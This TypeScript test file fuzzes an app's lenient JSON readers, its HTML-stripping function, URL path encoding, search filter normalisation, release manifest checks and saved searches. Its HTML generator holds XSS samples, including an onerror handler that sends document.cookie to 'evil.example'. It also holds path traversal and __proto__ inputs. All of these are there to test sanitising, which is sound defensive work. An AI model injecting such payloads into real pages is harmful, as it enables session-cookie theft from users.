// Property-based tests of the parts that must never fail: the lenient readers of service data,
// the search-filter normal form, the release manifest check and the saved searches read from
// the device. Each property runs FUZZ_RUNS generated inputs (1,000 by default, so that the
// ordinary test run stays short) from a fixed seed that FUZZ_SEED replaces (test/support/fuzz.ts);
// `FUZZ_RUNS=100000 npx jest test/core/fuzz.test.ts` is the long run. A failure prints the seed
// and the shrunk counterexample.

import { escapeUTF8 } from 'entities';
import * as fc from 'fast-check';

import { Api, type JsonRecord } from '../../src/api';
import { createMemoryStore } from '../../src/platform/secure_store_types';
import { SavedSearches, SearchFilters } from '../../src/search_filters';
import { ReleaseInfo } from '../../src/updates';
import { fuzzSettings } from '../support/fuzz';

/**
 * Shared by the properties below, passed as it stands or spread with extra examples. The timeout
 * follows its numRuns: 1,000 runs give 20,000 ms, so the floor of 60,000 applies, while 100,000
 * runs give 2,000,000 ms.
 */
const settings = fuzzSettings();
/** Generous: the long run of a property takes a few minutes on a busy machine. */
const TIMEOUT_MS = Math.max(60_000, settings.numRuns * 20);

/**
 * A record with an own "__proto__" key, as JSON.parse makes it: a copy made by spreading turned
 * the key's value into the copy's prototype (the key vanished, its contents became inherited).
 */
const PROTO_KEYED: unknown = JSON.parse('{"__proto__":{"toString":1,"user_id":"1"},"b":2}');

/**
 * The tests' own definition of a record, kept separate from the readers so that expected results
 * do not come from the code under test. Arrays, null and class instances are no records; an object
 * without a prototype is one.
 */
function isPlainRecord(value: unknown): value is JsonRecord {
  if (typeof value !== 'object' || value === null || Array.isArray(value)) return false;
  // JSON.parse stores "__proto__" as an ordinary own key, so PROTO_KEYED still has
  // Object.prototype here and passes. A copy whose prototype was replaced by that key's value
  // would fail.
  const prototype: unknown = Object.getPrototypeOf(value);
  return prototype === Object.prototype || prototype === null;
}

/** `text` with every lone surrogate replaced by U+FFFD, as UTF-8 encoding writes it. */
function wellFormed(text: string): string {
  return new TextDecoder().decode(new TextEncoder().encode(text));
}

// ---- Generators -------------------------------------------------------------------------------

/** Keys that a careless reader trips over: inherited names, index-like keys. */
const trickyKey = fc.constantFrom(
  '__proto__',
  'constructor',
  'toString',
  'hasOwnProperty',
  'valueOf',
  '0',
  '1',
  '10',
  '',
  'user_id',
  'status',
);

/** Scalars at the edges of what the readers distinguish. */
const edgeScalar = fc.constantFrom<unknown>(
  null,
  true,
  false,
  0,
  -0,
  7,
  -7,
  12.5,
  399.5,
  1e21,
  -1e-7,
  Number.MAX_SAFE_INTEGER,
  2 ** 53,
  '',
  ' ',
  '7',
  ' 42 ',
  '+5',
  '-0',
  '4x',
  '12.0',
  'null',
  'true',
  '٣',
  '0x10',
  '1e3',
  '9007199254740993',
);

/** Any JSON value as JSON.parse would hand it over (own "__proto__" keys and all). */
const jsonValue: fc.Arbitrary<unknown> = fc
  .letrec((tie) => ({
    value: fc.oneof(
      { depthSize: 'small' },
      edgeScalar,
      fc.string(),
      fc.double({ noNaN: true, noDefaultInfinity: true }),
      fc.integer(),
      fc.array(tie('value'), { maxLength: 5 }),
      fc.dictionary(fc.oneof(trickyKey, fc.string()), tie('value'), { maxKeys: 5 }),
    ),
  }))
  .value.map((value) => JSON.parse(JSON.stringify(value) ?? 'null') as unknown);

/** Pieces of HTML, well and badly formed, with scripts and handlers meant to run. */
const htmlPiece = fc.oneof(
  fc.constantFrom(
    '<',
    '>',
    '</',
    '/>',
    '<b>',
    '</b>',
    '<br/>',
    '<p class="a>b">',
    "<a href='x'>",
    '<img src=x onerror=alert(1)>',
    '<img src="x" onerror="fetch(\'https://evil.example/\'+document.cookie)">',
    '<script>alert(1)</script>',
    '<script>',
    '</script>',
    '</SCRIPT >',
    '<style>p{}</style>',
    '<title>&amp;</title>',
    '<textarea>',
    '<!--',
    '-->',
    '--!>',
    '<!-->',
    '<!DOCTYPE html>',
    '<?xml?>',
    '</ >',
    '<1>',
    '&',
    '&amp',
    '&amp;',
    '&lt',
    '&gt;',
    '&nbsp;',
    '&#',
    '&#x',
    '&#0;',
    '&#128;',
    '&#xD800;',
    '&#x110000;',
    '&#1234567890;',
    '&notit;',
    '&acE;',
    ';',
    '"',
    "'",
    '=',
    ' ',
    '\n',
    '\t',
    'é',
    'ș',
    '😀',
    '\u0000',
  ),
  fc.string({ maxLength: 6 }),
);
/**
 * The pieces are joined with nothing between them, so neighbours can combine into new constructs:
 * "&#x", "41" and ";" become one character reference, and a lone "<" can swallow what follows.
 */
const html = fc.array(htmlPiece, { maxLength: 20 }).map((pieces) => pieces.join(''));

/** Text pieces and the tags, comments and breaks that may stand between them. */
const tag = fc.constantFrom(
  '<b>',
  '</b>',
  '<br>',
  '<br/>',
  '<i class="x">',
  '</i>',
  '<p title="a > b">',
  '</p>',
  '<img src=x onerror=alert(1)>',
  '<a href="https://evil.example/">',
  '</a>',
  '<!-- note -->',
  '<!DOCTYPE html>',
  '',
);

// ---- The readers ------------------------------------------------------------------------------

describe('the readers never fail', () => {
  test(
    'Api.rows: the records among the items, in order, each a fresh copy',
    () => {
      // The examples run ahead of the generated inputs. PROTO_KEYED itself takes the record
      // branch, where its values are one record and the number 2, so one row is expected; wrapped
      // in an array it is the row itself.
      fc.assert(
        fc.property(jsonValue, (value) => {
          const rows = Api.rows(value);
          // An array offers its items, a record its values in key order, and a scalar nothing. For
          // example {"a":{"x":1},"b":2} must give the single row {"x":1}.
          const items = Array.isArray(value)
            ? value
            : isPlainRecord(value)
              ? Object.values(value)
              : [];
          const records = items.filter(isPlainRecord);
          expect(rows).toEqual(records);
          rows.forEach((row, index) => {
            // toEqual does not compare prototypes, so this separate check is what catches a row
            // whose prototype was changed while copying.
            expect(isPlainRecord(row)).toBe(true);
            expect(row).not.toBe(records[index]);
            // Writing to the row and looking at the source shows that the two are separate
            // objects. It has to follow the toEqual above, which the extra key would break. Only
            // the top level is covered; nested values may still be shared.
            row['__fuzz__'] = 1;
            expect(Object.prototype.hasOwnProperty.call(records[index], '__fuzz__')).toBe(false);
          });
        }),
        { ...settings, examples: [[PROTO_KEYED], [[PROTO_KEYED]]] },
      );
    },
    TIMEOUT_MS,
  );

  test(
    'Api.object: a fresh copy of a record, an empty record for anything else',
    () => {
      fc.assert(
        fc.property(jsonValue, (value) => {
          const record = Api.object(value);
          expect(isPlainRecord(record)).toBe(true);
          if (isPlainRecord(value)) {
            expect(record).toEqual(value);
            expect(record).not.toBe(value);
          } else {
            // An array counts as "anything else": [1] must give a record without keys, not one
            // with the key "0".
            expect(Object.keys(record)).toEqual([]);
          }
        }),
        { ...settings, examples: [[PROTO_KEYED]] },
      );
    },
    TIMEOUT_MS,
  );

  test(
    'Api.id: text for every value, only for own keys',
    () => {
      fc.assert(
        fc.property(jsonValue, fc.oneof(trickyKey, fc.string()), (value, someKey) => {
          // Any value in the place of the record: a non-record reads as one without keys.
          const record = value as JsonRecord;
          // Tries the keys the record really has plus one that is probably absent. With "toString"
          // on an empty record, a plain property read would find the inherited function, while the
          // expected id is empty text.
          const keys = isPlainRecord(value) ? [...Object.keys(value), someKey] : [someKey];
          for (const key of keys) {
            const id = Api.id(record, key);
            expect(typeof id).toBe('string');
            // Called through Object.prototype because the generated record may have its own
            // "hasOwnProperty" key holding a scalar, which could not be called.
            const own = isPlainRecord(value) && Object.prototype.hasOwnProperty.call(value, key);
            const field = own ? value[key] : undefined;
            // The expected text depends on the field's type: absent and null give empty text,
            // strings come back untouched, booleans give their name. For an object or array field
            // only the string type checked above is required.
            if (!own || field === null) expect(id).toBe('');
            else if (typeof field === 'string') expect(id).toBe(field);
            else if (typeof field === 'boolean') expect(id).toBe(String(field));
            else if (typeof field === 'number' && Number.isSafeInteger(field)) {
              // Whole numbers in the safe range must be written as digits, without exponent or
              // decimal point. Larger or fractional numbers such as 1e21 and 12.5 go to the last
              // branch, where only the numeric value has to survive.
              expect(id).toMatch(/^-?\d+$/);
              expect(Number(id)).toBe(field === 0 ? 0 : field);
            } else if (typeof field === 'number') expect(Number(id)).toBe(field);
          }
        }),
        settings,
      );
    },
    TIMEOUT_MS,
  );

  const space = fc.constantFrom('', ' ', '  ', '\t', '\n', ' \r\n');

  test(
    'Api.integer: a whole number as number or text is read; everything else is the fallback',
    () => {
      // Each run checks two things: an arbitrary value against a small model of the rule, and a
      // known whole number written as text, so that the accepting path is exercised in every run
      // and not only when the generator happens to hit it.
      fc.assert(
        fc.property(
          jsonValue,
          fc.integer({ min: -1000, max: 1000 }),
          fc.maxSafeInteger(),
          space,
          fc.constantFrom('', '+', '-'),
          space,
          (value, fallback, whole, before, sign, after) => {
            const read = Api.integer(value, fallback);
            // This holds on both paths, since the generated fallback is itself a small whole
            // number.
            expect(Number.isSafeInteger(read)).toBe(true);
            expect(Object.is(read, -0)).toBe(false);
            const text =
              typeof value === 'string'
                ? value
                : typeof value === 'number' && Number.isSafeInteger(value)
                  ? String(value)
                  : null;
            // The pattern comes first because Number would also accept blank text, "0x10" and
            // "1e3", all of which must give the fallback. The range check then rejects
            // "9007199254740993", which has the right form but rounds to 2 ** 53, while " 42 "
            // passes both and reads as 42.
            if (text !== null && /^\s*[+-]?\d+\s*$/.test(text) && Number.isSafeInteger(+text)) {
              // toBe tells 0 from -0, so text such as "-0" needs its expected value turned into
              // plain 0. The same adjustment appears in the expectations below.
              expect(read).toBe(Number(text) === 0 ? 0 : Number(text));
            } else {
              expect(read).toBe(fallback);
            }
            // The same number written as text, with a sign and white space around it.
            const written = `${before}${sign}${Math.abs(whole)}${after}`;
            // The generated sign replaces the sign of the number: whole = -12 with "+" is written
            // "+12" and must read as 12, with "-" it must read as -12.
            const expected = sign === '-' ? -Math.abs(whole) : Math.abs(whole);
            expect(Api.integer(written, fallback)).toBe(expected === 0 ? 0 : expected);
            expect(Api.integer(whole)).toBe(whole === 0 ? 0 : whole);
          },
        ),
        settings,
      );
    },
    TIMEOUT_MS,
  );

  test(
    'Api.plain: never fails on any value or fragment, and adds nothing',
    () => {
      fc.assert(
        fc.property(fc.oneof(jsonValue, html), (value) => {
          const text = Api.plain(value);
          expect(typeof text).toBe('string');
          if (typeof value === 'string') {
            // Removing tags and decoding references may shorten the text but not lengthen it. This
            // bound holds for broken markup too, where the exact result is not predicted.
            expect(text.length).toBeLessThanOrEqual(value.length);
            // Without "<" or "&" there is neither a tag nor a reference, so the text must come
            // back unchanged; a lone ">" is ordinary text.
            if (!/[<&]/.test(value)) expect(text).toBe(value);
          }
        }),
        settings,
      );
    },
    TIMEOUT_MS,
  );

  test(
    'Api.plain: the text between tags comes back exactly, markup and handlers gone',
    () => {
      fc.assert(
        fc.property(
          fc.array(fc.tuple(tag, fc.string({ unit: 'binary', maxLength: 12 })), { maxLength: 8 }),
          tag,
          (parts, last) => {
            // Escaping keeps the generated text from opening a tag or starting a reference, so the
            // expected result is known exactly. The pair "<b>" and "a<b" followed by "</b>" gives
            // "<b>a&lt;b</b>", which must read as "a<b". Breaks and comments leave nothing behind,
            // not even a space.
            const fragment = parts.map(([t, text]) => t + escapeUTF8(text)).join('') + last;
            expect(Api.plain(fragment)).toBe(parts.map(([, text]) => text).join(''));
          },
        ),
        settings,
      );
    },
    TIMEOUT_MS,
  );

  test(
    'Api.plain: the content of a script or style element is text as it stands',
    () => {
      fc.assert(
        fc.property(
          fc.constantFrom('script', 'style', 'SCRIPT'),
          fc.string({ maxLength: 30 }).filter((s) => !/<\/(script|style)/i.test(s)),
          (name, content) => {
            // References are not decoded and tags are not removed inside these elements: the
            // content "<b>&amp;" must come back as those same characters. The filter above
            // excludes content with a closing tag, which would end the element early.
            expect(Api.plain(`a<${name} type="x">${content}</${name}>b`)).toBe(`a${content}b`);
          },
        ),
        settings,
      );
    },
    TIMEOUT_MS,
  );
});

describe('Api.pathSegment', () => {
  const id = fc.oneof(
    fc.constantFrom('.', '..', '...', '%2e', '%2E%2E', '.%2E', '../..', '/', '?', '#', '', ' '),
    fc.string({ maxLength: 8 }),
    fc.string({ unit: 'binary', maxLength: 8 }),
    fc
      .array(fc.constantFrom('.', '/', '%', '2', 'e', 'E', '?', '#', '\\', 'a', ';'), {
        maxLength: 6,
      })
      .map((parts) => parts.join('')),
  );

  test(
    'any id stays one segment of its endpoint, with nothing added to the query',
    () => {
      fc.assert(
        fc.property(id, (text) => {
          const segment = Api.pathSegment(text);
          // A real URL parser is the judge here because it resolves dot segments, and it treats
          // "%2e" like a dot. An id that dissolved into the path would change the pathname, and a
          // raw "?" or "#" would move text into the query or the hash.
          const url = new URL(`https://kavoro.ro/api/users/users/getProfile/${segment}?page=1`);
          expect(url.pathname).toBe(`/api/users/users/getProfile/${segment}`);
          expect(url.search).toBe('?page=1');
          expect(url.hash).toBe('');
          expect(segment).toMatch(/^[A-Za-z0-9\-._~!*'()%]*$/);
          // Neither the raw nor the percent-encoded form of these two ids survives as a path
          // segment, so their decoded value is not compared. They must still pass the checks
          // above, and the examples make sure that both are tried.
          if (text !== '.' && text !== '..') {
            expect(decodeURIComponent(segment)).toBe(wellFormed(text));
          }
        }),
        { ...settings, examples: [['..'], ['.']] },
      );
    },
    TIMEOUT_MS,
  );
});

// ---- SearchFilters ----------------------------------------------------------------------------

const FILTER_KEYS = ['username', 'gender', 'age_from', 'age_to', 'country', 'state', 'city'];
/**
 * Keys whose values must be whole numbers from 1 to INT64_MAX. "type_id" is listed here but not in
 * FILTER_KEYS, so the checks below allow for it by name.
 */
const ID_KEYS = ['gender', 'country', 'state', 'city', 'type_id'];
/**
 * BigInt is needed at this limit: as a Number, 9223372036854775807 and 9223372036854775808 round
 * to the same value, and the generated values include both.
 */
const INT64_MAX = BigInt('9223372036854775807');

/**
 * With weights of 6, 1 and 1, about three quarters of the keys are known ones, which keeps most
 * inputs meaningful. The rest are near misses, such as wrong case or a leading space, and
 * arbitrary text.
 */
const filterKey = fc.oneof(
  { weight: 6, arbitrary: fc.constantFrom(...FILTER_KEYS, 'type_id') },
  { weight: 1, arbitrary: fc.constantFrom('page', 'Gender', ' gender', 'language', '') },
  { weight: 1, arbitrary: fc.string({ maxLength: 8 }) },
);
/**
 * A value with optional white space on either side, including the no-break and em spaces that trim
 * also removes. The unpadded case is listed twice to make it more frequent.
 */
const filterValue = fc
  .tuple(
    fc.constantFrom('', '', ' ', '\t', '\u00a0', '\n'),
    fc.oneof(
      fc.integer({ min: -5, max: 150 }).map(String),
      fc.constantFrom(
        '',
        '007',
        '+5',
        '-0',
        '0',
        '1',
        '18',
        '99',
        '+30',
        '9223372036854775807',
        '9223372036854775808',
        '-9223372036854775808',
        '99999999999999999999',
        '1.5',
        '1e3',
        '١٢',
        'x',
        '+',
        '-',
        'ann marie',
        'a&b=c',
        'Ștefan',
      ),
      fc.string({ maxLength: 10 }),
      fc.string({ unit: 'binary', maxLength: 10 }),
    ),
    fc.constantFrom('', '', ' ', '\r\n', '\u2003'),
  )
  .map(([before, value, after]) => before + value + after);
/**
 * Up to 12 pairs over eight known keys make repeated keys common, which the rules for overwriting
 * and order depend on.
 */
const filterInput = fc.array(fc.tuple(filterKey, filterValue), { maxLength: 12 });

/** Checks that `filters` is in normal form for the input it was built from. */
function expectNormal(filters: SearchFilters, input: readonly (readonly [string, string])[]): void {
  const values = filters.values;
  // These two model the input independently of SearchFilters: the last non-blank value of each
  // key, and the keys in the order they first had one.
  const lastValue = new Map<string, string>();
  const firstPlace: string[] = [];
  // An entry whose value is only white space is skipped; a later one overwrites in place.
  for (const [key, value] of input) {
    // A blank entry does not erase an earlier one: gender "1" followed by gender " " still counts
    // as "1".
    if (value.trim() === '') continue;
    if (!lastValue.has(key)) firstPlace.push(key);
    // Overwriting keeps the first place. The entries username "a", gender "2", username "b" give
    // the order username, gender, with "b" as the username.
    lastValue.set(key, value);
  }
  // Known keys only, each at the place of its first appearance.
  const keys = [...values.keys()];
  expect(keys.every((key) => FILTER_KEYS.includes(key) || key === 'type_id')).toBe(true);
  // Filtering by what survived allows for keys dropped by their rules, while the remaining ones
  // must keep their relative order.
  expect(keys).toEqual(firstPlace.filter((key) => values.has(key)));
  for (const [key, value] of values) {
    expect(value).not.toBe('');
    expect(value).toBe(value.trim());
    if (ID_KEYS.includes(key)) {
      expect(value).toMatch(/^[+-]?[0-9]+$/);
      expect(BigInt(value) >= BigInt(1) && BigInt(value) <= INT64_MAX).toBe(true);
      // The text is kept apart from trimming, so "007" stays "007". Comparing with the last value
      // also means that an invalid later entry does not bring back an earlier valid one: gender
      // "1" then "x" must leave no gender.
      expect(value).toBe(lastValue.get(key)!.trim());
    } else if (key === 'username') {
      expect(value).toBe(lastValue.get(key)!.trim());
    } else {
      // Ages must be two plain digits from 18 to 99. Unlike the other keys they are not compared
      // with the input text.
      expect(value).toMatch(/^(1[89]|[2-9][0-9])$/);
    }
  }
  // Places form a chain: a state needs a country and a city needs a state, so a city without a
  // country cannot remain.
  if (values.has('state')) expect(values.has('country')).toBe(true);
  if (values.has('city')) expect(values.has('state')).toBe(true);
  const from = values.get('age_from');
  const to = values.get('age_to');
  if (from !== undefined && to !== undefined) expect(Number(from)).toBeLessThanOrEqual(Number(to));
}

describe('SearchFilters', () => {
  test(
    'normalisation keeps only values that fit their rules, and normalising again changes nothing',
    () => {
      fc.assert(
        fc.property(filterInput, (input) => {
          const filters = new SearchFilters(input);
          expectNormal(filters, input);
          // Both maps are spread into arrays because toEqual ignores the order of Map entries, and
          // the order belongs to the normal form.
          expect([...new SearchFilters(filters.values).values]).toEqual([...filters.values]);
          expect(filters.isEmpty).toBe(filters.values.size === 0);
        }),
        settings,
      );
    },
    TIMEOUT_MS,
  );

  test(
    'change gives a new normal value, clears below a new place, and leaves the receiver alone',
    () => {
      fc.assert(
        fc.property(filterInput, filterKey, filterValue, (input, key, value) => {
          const filters = new SearchFilters(input);
          // A copy of the entries, taken before change runs. Holding on to the map itself would
          // compare it with itself and miss a modification.
          const before = [...filters.values];
          const changed = filters.change(key, value);
          expect([...filters.values]).toEqual(before);
          expect([...new SearchFilters(changed.values).values]).toEqual([...changed.values]);
          // The lower places must go whatever the new value is, even when it is invalid or equal
          // to the country already set.
          if (key === 'country') {
            expect(changed.values.has('state')).toBe(false);
            expect(changed.values.has('city')).toBe(false);
          }
          if (key === 'state') expect(changed.values.has('city')).toBe(false);
          // A blank value removes the key. The two ages are left out of this expectation.
          if (value.trim() === '' && key !== 'age_from' && key !== 'age_to') {
            expect(changed.values.has(key)).toBe(false);
          }
        }),
        settings,
      );
    },
    TIMEOUT_MS,
  );

  test(
    'route round-trips through a URL parser: the filters in order, then the page',
    () => {
      fc.assert(
        fc.property(filterInput, fc.integer({ min: 1, max: 1_000_000 }), (input, page) => {
          const filters = new SearchFilters(input);
          const route = filters.route(page);
          expect(route).toMatch(/^users\/users\/searchUsers\?[A-Za-z0-9\-._~%+=&]*$/);
          // The route is relative, so the slash at the end of the base matters: without it the
          // parser would replace "api" instead of appending to it.
          const url = new URL(route, 'https://kavoro.ro/api/');
          expect(url.pathname).toBe('/api/users/users/searchUsers');
          expect(url.hash).toBe('');
          // Comparing decoded pairs as a list fixes the order and the page's last place, and shows
          // that a value like "a&b=c" stays one value. The query is encoded as UTF-8, hence
          // wellFormed on the expected side.
          expect([...url.searchParams]).toEqual([
            ...[...filters.values].map(([key, value]) => [key, wellFormed(value)]),
            ['page', String(page)],
          ]);
        }),
        settings,
      );
    },
    TIMEOUT_MS,
  );
});

// ---- ReleaseInfo.parse ------------------------------------------------------------------------

const VERSION = /^\d{1,3}\.\d{1,3}\.\d{1,3}$/;

/** Manifests near the valid one: each field right, wrong, missing or of another type. */
const nearManifest = fc
  .record(
    {
      package: fc.oneof(
        fc.constant('ro.kavoro.mobile'),
        fc.constantFrom('ro.kavoro.mobil', ' ro.kavoro.mobile', 'RO.KAVORO.MOBILE', '', null, 1),
      ),
      release: fc.oneof(
        fc.integer({ min: -3, max: 100 }),
        fc.constantFrom(0.5, 10.5, 1e-9, '10', ' 10', true, null, [10], { n: 10 }),
        fc.double({ noNaN: true, noDefaultInfinity: true, min: -1e6, max: 1e6 }),
      ),
      version: fc.oneof(
        fc.tuple(fc.nat(999), fc.nat(999), fc.nat(999)).map(([a, b, c]) => `${a}.${b}.${c}`),
        fc.constantFrom(
          '1.2',
          '1.2.3.4',
          '1.2.1000',
          '1..3',
          ' 1.2.3',
          '1.2.3\n',
          'v1.2.3',
          '١.٢.٣',
        ),
        fc.stringMatching(/^[0-9.]{0,12}$/),
        fc.constantFrom(1.2, null, true, ['1.2.3']),
      ),
      extra: jsonValue,
    },
    { requiredKeys: [] },
  )
  .map((manifest) => JSON.parse(JSON.stringify(manifest)) as unknown);

/**
 * Turns a throw into a return value so that both outcomes can be examined alike. The cast checks
 * nothing, which is why the first property verifies that the result is an Error.
 */
function parseOutcome(json: unknown): ReleaseInfo | Error {
  try {
    return ReleaseInfo.parse(json);
  } catch (error) {
    return error as Error;
  }
}

describe('ReleaseInfo.parse', () => {
  test(
    'anything is a ReleaseInfo that keeps the rules, or the one error',
    () => {
      fc.assert(
        fc.property(fc.oneof(jsonValue, nearManifest), (json) => {
          const outcome = parseOutcome(json);
          if (outcome instanceof ReleaseInfo) {
            const manifest = json as Record<string, unknown>;
            expect(manifest.package).toBe('ro.kavoro.mobile');
            // The number must be taken over without conversion, so "10", true and [10] cannot pass
            // as releases.
            expect(outcome.release).toBe(manifest.release);
            expect(Number.isSafeInteger(outcome.release) && outcome.release >= 1).toBe(true);
            expect(outcome.version).toBe(manifest.version);
            expect(outcome.version).toMatch(VERSION);
          } else {
            expect(outcome).toBeInstanceOf(Error);
            // The exact class matters: a TypeError from reading a property of null is also an
            // Error, but would mean that the input was not checked first.
            expect(outcome.constructor).toBe(Error);
            expect(outcome.message).toBe('Invalid release metadata');
          }
        }),
        settings,
      );
    },
    TIMEOUT_MS,
  );

  test(
    'a manifest is accepted exactly when package, release and version keep their rules',
    () => {
      fc.assert(
        fc.property(nearManifest, (json) => {
          // The cast holds for this generator, which builds only records, though any of their
          // fields may be missing.
          const manifest = json as Record<string, unknown>;
          // The rule written out a second time, so that wrongly rejected manifests show up as well
          // as wrongly accepted ones. Release 10 with version "1.2.3" is valid; release "10" or
          // version "1.2.3\n" is not. Generated releases stay within a million, so isInteger is
          // enough here.
          const valid =
            manifest.package === 'ro.kavoro.mobile' &&
            typeof manifest.release === 'number' &&
            Number.isInteger(manifest.release) &&
            manifest.release >= 1 &&
            typeof manifest.version === 'string' &&
            VERSION.test(manifest.version);
          expect(parseOutcome(json) instanceof ReleaseInfo).toBe(valid);
        }),
        settings,
      );
    },
    TIMEOUT_MS,
  );
});

// ---- SavedSearches.read -----------------------------------------------------------------------

/** Stored texts: JSON of every shape, broken JSON, and text that is no JSON at all. */
const storedText = fc.oneof(
  jsonValue.map((value) => JSON.stringify(value)),
  fc
    .array(fc.oneof(jsonValue, fc.record({ name: fc.string(), filters: jsonValue })), {
      maxLength: 14,
    })
    .map((list) => JSON.stringify(list)),
  fc.json().map((text) => text.slice(0, Math.max(0, text.length - 1))),
  fc.string(),
  fc.string({ unit: 'binary' }),
  fc.constantFrom('', ' ', '[', '{broken', 'null', 'undefined', 'NaN', '[1,]', '\ufeff[]'),
);

describe('SavedSearches.read', () => {
  test(
    'any stored text reads as at most ten records, or fails as no JSON when it is none',
    async () => {
      await fc.assert(
        fc.asyncProperty(storedText, fc.constantFrom('101', '102'), async (text, member) => {
          // The text is stored under member 101's key, while the reader is created for 101 or 102,
          // so some runs look for a key that was never written.
          const store = createMemoryStore({ saved_searches_v1_101: text });
          const saved = new SavedSearches(member, store);
          let decoded: unknown;
          let decodable = true;
          try {
            decoded = JSON.parse(text);
          } catch {
            decodable = false;
          }
          // Handling both results in one call turns a rejection into a tagged value, so the checks
          // below can tell a list from an error without a try block.
          const outcome = await saved.read().then(
            (list) => ({ list }),
            (error: unknown) => ({ error }),
          );
          // This comes before the decoding checks because broken text under 101 must not make a
          // read for 102 fail either.
          if (member !== '101') {
            // Another member's searches are never read.
            expect(outcome).toEqual({ list: [] });
            return;
          }
          if (!decodable) {
            // Comparing the name instead of the class also accepts a SyntaxError created in
            // another realm.
            expect('error' in outcome && (outcome.error as Error).name).toBe('SyntaxError');
            return;
          }
          // Rethrowing shows the real error in the failure report and tells the type checker that
          // a list is present from here on.
          if (!('list' in outcome)) throw outcome.error;
          // Filtering comes before cutting: a number followed by eleven records must give the
          // first ten records, not nine. Valid JSON that is no array, such as null, reads as an
          // empty list.
          const expected = Array.isArray(decoded) ? decoded.filter(isPlainRecord).slice(0, 10) : [];
          expect(outcome.list).toEqual(expected);
          expect(outcome.list.every(isPlainRecord)).toBe(true);
        }),
        { ...settings, examples: [[JSON.stringify([PROTO_KEYED]), '101']] },
      );
    },
    TIMEOUT_MS,
  );

  test(
    'what is saved reads back: the first ten entries, as JSON keeps them',
    async () => {
      await fc.assert(
        fc.asyncProperty(
          fc.array(fc.record({ name: fc.string(), filters: jsonValue }), { maxLength: 13 }),
          async (list) => {
            // A new store for every run keeps a list saved by one run from being read by the next.
            const saved = new SavedSearches('101', createMemoryStore());
            await saved.save(list);
            // With 13 entries only the first ten are expected. Every entry is a record here, so no
            // filtering is needed, and the trip through JSON gives the expected list the form that
            // stored text can hold.
            expect(await saved.read()).toEqual(JSON.parse(JSON.stringify(list.slice(0, 10))));
          },
        ),
        settings,
      );
    },
    TIMEOUT_MS,
  );
});
